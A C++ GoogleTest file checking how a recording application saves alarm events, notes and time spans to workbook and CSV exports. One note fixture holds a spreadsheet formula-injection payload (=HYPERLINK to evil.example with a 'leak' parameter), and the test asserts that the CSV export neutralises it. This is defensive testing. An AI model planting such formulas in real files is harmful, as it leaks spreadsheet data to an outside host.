// What a save writes of a recording read back, whatever its events hold: the
// window's save (workbook and CSV) and the file export (`export --csv`) of
// recordings with every alarm event kind, crafted values and notes, and of a
// span of the record.

#include <QCoreApplication>
#include <QSignalSpy>

#include <gtest/gtest.h>

#include <fstream>
#include <iterator>
#include <regex>
#include <sstream>

#include "recording/sqlite.h"
#include "session/recording_export.h"
#include "session/recording_session.h"
#include "tests/export/export_test_support.h"
#include "tests/recording/recording_test_support.h"

namespace halvorn::session {
namespace {

namespace fs = std::filesystem;
using recording::testing::TempFolder;

int argc_ = 1;
char arg0_[] = "saved_files_test";
char* argv_[] = {arg0_, nullptr};

class SavedFiles : public ::testing::Test {
protected:
    static void SetUpTestSuite() {
        if (!QCoreApplication::instance()) new QCoreApplication(argc_, argv_);
    }
};

std::string read_file(const fs::path& path) {
    std::ifstream in(path, std::ios::binary);
    return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

std::vector<std::string> lines_of(const std::string& text) {
    std::vector<std::string> lines;
    std::istringstream in(text);
    for (std::string line; std::getline(in, line);) {
        if (!line.empty() && line.back() == '\r') line.pop_back();
        lines.push_back(line);
    }
    return lines;
}

struct Event {
    std::int64_t seq;
    std::string kind;
    std::string detail;
};

// A recording of `samples` at 850 Hz with `events` added at their samples.
fs::path recording_with(const fs::path& folder, std::size_t samples, const std::vector<Event>& events) {
    const fs::path file = recording::testing::write_recording(folder, recording::testing::make_history(samples));
    recording::sqlite::Database db(file, recording::sqlite::Database::Mode::read_write);
    recording::sqlite::Statement insert(
        db, "INSERT INTO event (time_utc, sample_seq, kind, detail) VALUES ('2026-12-17T10:00:00.000Z', ?, ?, ?)");
    for (const Event& e : events) {
        insert.bind(1, e.seq);
        insert.bind(2, std::string_view(e.kind));
        insert.bind(3, std::string_view(e.detail));
        insert.step();
        insert.reset();
    }
    return file;
}

// Saves the opened recording through the session as the window does; the
// failure's text, or "" when saved.
std::string window_save(RecordingSession& session, const fs::path& out, SaveFormat format, SaveSpan span = {}) {
    QSignalSpy finished(&session, &RecordingSession::save_finished);
    if (!session.start_save(out, format, span)) return "not started";
    if (!finished.wait(60'000)) return "no end";
    const auto outcome = finished.front().front().value<SaveOutcome>();
    return outcome.error ? outcome.error->toStdString() : std::string();
}

std::string alarm(const char* kind, const char* rule, const std::string& fields) {
    (void)kind;
    return std::string("{\"rule\":\"") + rule + "\"," + fields + "}";
}

// Every alarm event kind of every rule, with its values and without (the
// board-lost alarm has none: its empty cells broke the workbook's check),
// and notes with an empty text, a formula and a damaged detail: the window's
// save in both formats and the file export all write them.
TEST_F(SavedFiles, EveryEventKindWithAndWithoutValuesIsSavedInEveryFormat) {
    TempFolder folder;
    std::vector<Event> events;
    const char* kinds[] = {"alarm raised", "alarm acknowledged", "alarm cleared"};
    const char* rules[] = {"above", "below", "rate", "silent", "lost", "not recording", "low disk"};
    for (const char* kind : kinds) {
        for (const char* rule : rules) {
            const bool channel = std::string(rule) == "above" || std::string(rule) == "below" || std::string(rule) == "rate";
            events.push_back({10, kind, alarm(kind, rule, std::string(channel ? "\"channel\":2," : "") +
                                                              "\"value\":31.5,\"limit\":30,\"record_time_s\":0.01")});
            events.push_back({20, kind, alarm(kind, rule, std::string(channel ? "\"channel\":1," : "") + "\"record_time_s\":0.02")});
        }
    }
    events.push_back({30, "note", R"({"id":1,"time_s":0.03,"text":""})"});
    events.push_back({31, "note", R"j({"id":2,"time_s":0.031,"text":"=HYPERLINK(\"http://evil.example/?leak=\"&A1,\"click\")"})j"});
    events.push_back({32, "note", R"j({"id":3,"time_s":0.0)j"});  // cut short: not a note
    const fs::path file = recording_with(folder.path(), 100, events);

    RecordingSession session;
    session.open_recording(file);
    ASSERT_EQ(session.notes().size(), 2u) << "the damaged note event is passed over";
    EXPECT_EQ(window_save(session, folder.path() / "run.xlsx", SaveFormat::workbook), "");
    EXPECT_EQ(window_save(session, folder.path() / "run.csv", SaveFormat::csv), "");
    ASSERT_NO_THROW(export_recording_csv(file, folder.path() / "cli.csv", {}));

    // The workbook read back by openpyxl: every event row, empty cells where
    // an event has no value or channel.
    const auto sheets = exporting::testing_support::read_workbook(folder.path() / "run.xlsx");
    const auto sheet = [&](const std::string& name) {
        for (const auto& s : sheets)
            if (s.name == name) return s;
        ADD_FAILURE() << "no worksheet " << name;
        return exporting::testing_support::Sheet{};
    };
    const auto events_sheet = sheet("Events");
    ASSERT_EQ(events_sheet.rows.size(), 1 + events.size() - 3);
    // "alarm raised" of the lost rule without values: no channel, value, limit nor unit.
    const auto& lost = events_sheet.rows[1 + 2 * 4 + 1];
    ASSERT_GE(lost.size(), 4u);
    EXPECT_EQ(std::get<std::string>(lost[3]), "lost");
    for (std::size_t c = 4; c < 8 && c < lost.size(); ++c)
        EXPECT_TRUE(std::holds_alternative<std::monostate>(lost[c])) << "column " << c;
    const auto notes_sheet = sheet("Notes");
    ASSERT_EQ(notes_sheet.rows.size(), 3u);
    EXPECT_EQ(notes_sheet.rows[1].size(), 1u) << "an empty note is an empty cell";
    EXPECT_EQ(std::get<std::string>(notes_sheet.rows[2][1]).substr(0, 10), "=HYPERLINK")
        << "the workbook stores it as a text, as it is";

    // The CSVs: the same rows, a formula neutralised.
    EXPECT_EQ(read_file(folder.path() / "cli.events.csv"), read_file(folder.path() / "run.events.csv"));
    EXPECT_EQ(lines_of(read_file(folder.path() / "run.events.csv")).size(), 1 + events.size() - 3);
    const std::vector<std::string> notes = lines_of(read_file(folder.path() / "run.notes.csv"));
    ASSERT_EQ(notes.size(), 3u);
    EXPECT_EQ(notes[1], "0.03,");
    EXPECT_EQ(notes[2].substr(0, 18), "0.031,\"'=HYPERLINK");
    EXPECT_EQ(read_file(folder.path() / "cli.notes.csv"), read_file(folder.path() / "run.notes.csv"));
}

// Hostile alarm details (a value or limit far beyond any temperature, or a
// channel the program does not have) open, save and export without a crash.
TEST_F(SavedFiles, CraftedAlarmValuesAndChannelsOpenSaveAndExport) {
    const struct {
        const char* what;
        std::string fields;
        std::size_t lines;  // of the events file: its header and the events listed
    } cases[] = {
        {"value 1e15", R"("channel":1,"value":1e15,"limit":30)", 3},
        {"value 1e20", R"("channel":1,"value":1e20,"limit":30)", 3},
        {"limit 1e308", R"("channel":1,"value":31,"limit":1e308)", 3},
        {"value -1e308", R"("channel":2,"value":-1e308,"limit":-1e308)", 3},
        // Beyond a double: the detail is not JSON to Qt, so both are passed over.
        {"value inf", R"("channel":1,"value":1e999,"limit":30)", 0},
        // A channel rule of no channel is passed over; the disk's rule has none anyway.
        {"channel 0", R"("channel":0,"value":31,"limit":30)", 2},
        {"channel -1", R"("channel":-1,"value":31,"limit":30)", 2},
        {"channel 99", R"("channel":99,"value":31,"limit":30)", 2},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        TempFolder folder;
        const fs::path file = recording_with(
            folder.path(), 50,
            {{5, "alarm raised", std::string("{\"rule\":\"above\",") + c.fields + ",\"record_time_s\":0.005}"},
             {6, "alarm raised", std::string("{\"rule\":\"low disk\",") + c.fields + ",\"record_time_s\":0.006}"}});
        RecordingSession session;
        ASSERT_NO_THROW(session.open_recording(file));
        EXPECT_EQ(window_save(session, folder.path() / "run.xlsx", SaveFormat::workbook), "");
        EXPECT_EQ(window_save(session, folder.path() / "run.csv", SaveFormat::csv), "");
        ASSERT_NO_THROW(export_recording_csv(file, folder.path() / "cli.csv", {}));
        const std::vector<std::string> rows = lines_of(read_file(folder.path() / "cli.events.csv"));
        EXPECT_EQ(rows.size(), c.lines);
        EXPECT_EQ(read_file(folder.path() / "cli.events.csv"), read_file(folder.path() / "run.events.csv"));
    }
}

// A save of a span describes the span: its samples and stretches, its alarm
// events, notes and outages, and gives each sample's local time; the window's
// save and the file export agree.
TEST_F(SavedFiles, ASpanSaveDescribesTheSpanNotTheRecord) {
    TempFolder folder;
    // 850 Hz: sample seq k (from 1) is at (k − 1)/850 s.
    const auto raise = [](double t) {
        return "{\"rule\":\"above\",\"channel\":1,\"value\":31,\"limit\":30,\"record_time_s\":" + std::to_string(t) + "}";
    };
    const fs::path file = recording_with(
        folder.path(), 1700,
        {{100, "alarm raised", raise(0.1)},
         {900, "alarm raised", raise(1.05)},
         {100, "board lost", "from 2026-12-17T10:00:00.000Z to 2026-12-17T10:00:01.000Z, 1.0 s"},
         {900, "board silent", "from 2026-12-17T10:00:05.000+00:00 to 2026-12-17T10:00:08.000+00:00, 3.0 s"},
         {100, "note", R"({"id":1,"time_s":0.1,"text":"before"})"},
         {900, "note", R"({"id":2,"time_s":1.05,"text":"inside"})"}});
    const SaveSpan span{1.0, 1.5};
    RecordingSession session;
    session.open_recording(file);
    ASSERT_EQ(window_save(session, folder.path() / "window.csv", SaveFormat::csv, span), "");
    FileExportOptions options;
    options.span = span;
    const FileExportResult exported = export_recording_csv(file, folder.path() / "cli.csv", options);
    ASSERT_EQ(exported.rows, 426u);  // 1.0 s to 1.5 s at 850 Hz, both ends included

    const std::string info = read_file(folder.path() / "window.info.txt");
    EXPECT_NE(info.find("Samples: 426\r\n"), std::string::npos) << info;
    EXPECT_NE(info.find("426 samples"), std::string::npos) << "the stretch as far as the span holds it\n" << info;
    EXPECT_NE(info.find("Board silent or lost: 1\r\nBoard silent: from "), std::string::npos) << info;
    EXPECT_EQ(info.find("Board lost"), std::string::npos) << info;
    EXPECT_NE(info.find("Alarm events: 1\r\n"), std::string::npos) << info;
    EXPECT_NE(info.find("Notes: 1\r\n"), std::string::npos) << info;
    const auto described = [&](const char* name) {
        return std::regex_replace(read_file(folder.path() / name), std::regex("(Exported|Recording file): [^\r]*\r\n"), "");
    };
    EXPECT_EQ(described("cli.info.txt"), described("window.info.txt"));
    EXPECT_EQ(lines_of(read_file(folder.path() / "window.events.csv")).size(), 2u);
    EXPECT_EQ(lines_of(read_file(folder.path() / "window.notes.csv")), (std::vector<std::string>{"Time (s),Note", "1.05,inside"}));
    EXPECT_EQ(read_file(folder.path() / "cli.events.csv"), read_file(folder.path() / "window.events.csv"));
    EXPECT_EQ(read_file(folder.path() / "cli.notes.csv"), read_file(folder.path() / "window.notes.csv"));
    const std::string csv = read_file(folder.path() / "window.csv");
    EXPECT_EQ(csv.rfind("Time (s),Time (local),Channel1_Raw (C)", 0), 0u) << csv.substr(0, 120);
    EXPECT_EQ(read_file(folder.path() / "cli.csv"), csv);
}

}  // namespace
}  // namespace halvorn::session
